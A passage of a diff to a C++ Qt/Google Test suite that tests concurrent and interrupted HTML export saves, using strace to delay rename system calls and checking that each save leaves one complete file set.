+// and other pictures, and a file per page against one file. The second to
+// place waits for the first: the folder then holds one whole set, the
+// one's or the other's, byte for byte, and nothing of the other.
+TEST_F(ChosenNameSet, TwoSavesOfOneNameAtOnceLeaveOneWholeSet)
+{
+  RegisterQRExportFilters();
+  QTemporaryDir Work, Dir;
+  const ScopeExit Back([] { SaveRound = 0; });
+  const std::vector<TSaveKind> Kinds = SaveKinds(Work.path());
+  const auto Kind = [&](const char* Name) {
+    return *std::find_if(Kinds.begin(), Kinds.end(), [&](const TSaveKind& K) { return K.Name == std::string(Name); });
+  };
+  const TSaveKind One = Kind("HTML in one file"), Pages = Kind("HTML a file per page");
+  const std::pair<TSaveKind, int> Pairs[][2] = {{{Pages, 2}, {Pages, 3}}, {{One, 2}, {Pages, 3}}};
+  std::map<std::string, std::map<String, QByteArray>> Clean;
+  for (const auto& P : Pairs)
+    for (const auto& [Save, R] : P)
+      Clean[std::string(Save.Name) + std::to_string(R)] = CleanSaveOfRound(Save, R, QStringLiteral("r.htm"));
+  const String Path = Dir.filePath(QStringLiteral("r.htm"));
+  std::map<std::string, int> Won;
+  for (int Run = 0; Run < 50; ++Run) {
+    SCOPED_TRACE("run " + std::to_string(Run));
+    const auto& P = Pairs[Run % 2];
+    QProcess Children[2];
+    for (int I = 0; I < 2; ++I) {
+      SaveRound = P[I].second;
+      QStringList Command = PrepareChild(Children[I], P[I].first, Path, Work.path());
+      Children[I].setProcessChannelMode(QProcess::MergedChannels);
+      Children[I].start(Command.takeFirst(), Command);
+    }
+    for (QProcess& C : Children) {
+      ASSERT_TRUE(C.waitForFinished(120000));
+      const String Out = String::fromUtf8(C.readAll());
+      EXPECT_TRUE(Out.contains(QStringLiteral("SAVED"))) << Out.toStdString();
+    }
+    const auto Now = FolderFiles(Dir.path());
+    std::string Which;
+    for (const auto& [Save, R] : P)
+      if (Now == Clean[std::string(Save.Name) + std::to_string(R)])
+        Which = std::string(Save.Name) + ", round " + std::to_string(R);
+    EXPECT_FALSE(Which.empty()) << "one whole set: " << Entries(Dir.path()).join(QLatin1Char(' ')).toStdString();
+    ++Won[Which];
+  }
+  for (const auto& [Which, Count] : Won)
+    std::printf("%s: %d\n", Which.c_str(), Count);
 }
 
 namespace {
@@ -1225,19 +1643,20 @@ TEST_F(ChosenNameSet, AReaderOfTheFirstPageNeverMeetsAnOlderFileThanOneItRead)
     QProcess Child;
     QStringList Command = QStringList{QStringLiteral("strace"), QStringLiteral("-f"), QStringLiteral("-qq"),
                                       QStringLiteral("-o"), QStringLiteral("/dev/null"), QStringLiteral("-e"),
-                                      QStringLiteral("trace=rename,renameat2"), QStringLiteral("-e"),
-                                      QStringLiteral("inject=rename,renameat2:delay_exit=20000")} +
+                                      QStringLiteral("trace=rename,renameat,renameat2"), QStringLiteral("-e"),
+                                      QStringLiteral("inject=rename,renameat,renameat2:delay_exit=20000")} +
                           PrepareChild(Child, Pages, Path, Work.path());
     Child.setChildProcessModifier([] { ::setpgid(0, 0); });
     Child.setProcessChannelMode(QProcess::MergedChannels);
     Child.start(Command.takeFirst(), Command);
     ASSERT_TRUE(Child.waitForStarted());
     if (Kill) {
-      // The list of the set is there once placing begins.
+      // The record of the new set is there once placing begins.
+      const QStringList Before = RawEntries(Dir.path()).filter(QStringLiteral(".set"));
       QElapsedTimer Clock;
       Clock.start();
       while (Child.state() == QProcess::Running && Clock.elapsed() < 60000 &&
-             Entries(Dir.path()).filter(QStringLiteral(".set")).isEmpty())
+             RawEntries(Dir.path()).filter(QStringLiteral(".set")) == Before)
         ::usleep(1000);
       ::usleep(useconds_t(std::uniform_int_distribution<int>(0, 300)(Rng)) * 1000);
       if (Child.state() == QProcess::Running) {
@@ -1247,11 +1666,8 @@ TEST_F(ChosenNameSet, AReaderOfTheFirstPageNeverMeetsAnOlderFileThanOneItRead)
     }
     ASSERT_TRUE(Child.waitForFinished(120000));
     const String Out = String::fromUtf8(Child.readAll());
-    // The killed save's lock goes with its process; its tidying follows.
-    for (int Try = 0; Try < 200 && !Entries(Dir.path()).filter(QStringLiteral(".velmora-")).isEmpty(); ++Try) {
-      RemoveStaleTempFiles(Dir.path());
-      ::usleep(10000);
-    }
+    // The killed save's lock goes with its process; the set is finished.
+    FinishKilledSaves(Dir.path());
     if (!Kill) {
       EXPECT_TRUE(Out.contains(QStringLiteral("SAVED"))) << Out.toStdString();
     }
